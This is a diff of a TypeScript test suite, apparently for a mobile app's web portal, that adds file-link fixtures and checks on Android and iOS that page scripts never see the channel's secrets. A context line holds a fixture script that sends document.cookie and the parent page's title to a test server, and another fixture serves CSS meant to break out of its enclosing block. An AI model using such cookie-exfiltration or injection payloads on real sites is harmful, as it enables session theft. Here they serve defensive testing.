@@ -25,10 +25,13 @@ try { got = parent.document.title + '|' + document.cookie; } catch { got = 'refu
 new Image().src = '${OTHER}/report?' + encodeURIComponent(got);
 </script>`;
 
+// A file that the page makes, and one that its server refuses.
+const FILE_LINKS = `<a download="summary.txt" href="data:text/plain,Orders%20today">Summary</a>
+<a download href="/refused">Refused</a>`;
+
 const PORTAL_PAGE = `<!DOCTYPE html><title>${PORTAL_TITLE}</title><link rel="icon" href="data:,">
 <h1>Portal</h1><div id="holder"></div><span id="placeholder"></span>
-<a download="summary.txt" href="data:text/plain,Orders%20today">Summary</a>
-<a download href="/refused">Refused</a>
+${FILE_LINKS}
 <form method="post" action="/nothing"><button>Nothing</button></form>
 <form method="post" action="${OTHER}/export"><button>Elsewhere</button></form>`;
 
@@ -89,6 +92,10 @@ function serveOther(request: IncomingMessage, response: ServerResponse) {
   };
   if (request.url === '/plain.html') {
     send(response, 200, { 'Content-Type': 'text/html' }, '<!DOCTYPE html><p>Elsewhere</p>');
+  } else if (request.url === '/files.html') {
+    send(response, 200, { 'Content-Type': 'text/html' }, `<!DOCTYPE html>${FILE_LINKS}`);
+  } else if (request.url === '/refused') {
+    send(response, 403, {});
   } else if (request.url === '/style.css') {
     // A whole rule, and then braces that would end the block that the printout writes it in.
     const css = '.from-elsewhere { color: rgb(1, 2, 3) }\n} body::after { content: "x" } .x {';
@@ -372,10 +379,16 @@ function spyOnEverything() {
 }
 
 describe("no page script sees the channel's secret", () => {
-  it.each<[Phone]>([['android'], ['ios']])(
-    'on %s, a page that replaces all that scripts write, call and read with',
-    async (phone) => {
+  it.each<[Phone, string, () => string, string]>([
+    ['android', "the portal's page", () => `${portal.url}/page`, TOKENS.portal],
+    ['ios', "the portal's page", () => `${portal.url}/page`, TOKENS.portal],
+    ['android', 'a page elsewhere', () => `${OTHER}/files.html`, TOKENS.offPortal],
+    ['ios', 'a page elsewhere', () => `${OTHER}/files.html`, TOKENS.offPortal],
+  ])(
+    'on %s, %s that replaces all that scripts write, call and read with',
+    async (phone, _where, address, secret) => {
       await openPortalPage(phone);
+      await page.goto(address());
       await page.evaluate(`window.readSpies = (${spyOnEverything.toString()})();`);
       await nextOutcome(() => page.getByText('Summary', { exact: true }).click());
       await nextOutcome(() => page.getByText('Refused', { exact: true }).click());
@@ -388,8 +401,9 @@ describe("no page script sees the channel's secret", () => {
       const seen = await page.evaluate(() =>
         (window as unknown as { readSpies: () => string[] }).readSpies(),
       );
-      // The spies saw the program at work, and never its secret.
+      // The spies saw the program at work, and never either secret.
       expect(seen.join('\n')).toContain('data:text/plain,');
+      expect(seen.join('\n')).not.toContain(secret);
       expect(seen.join('\n')).not.toContain(TOKENS.portal);
     },
   );
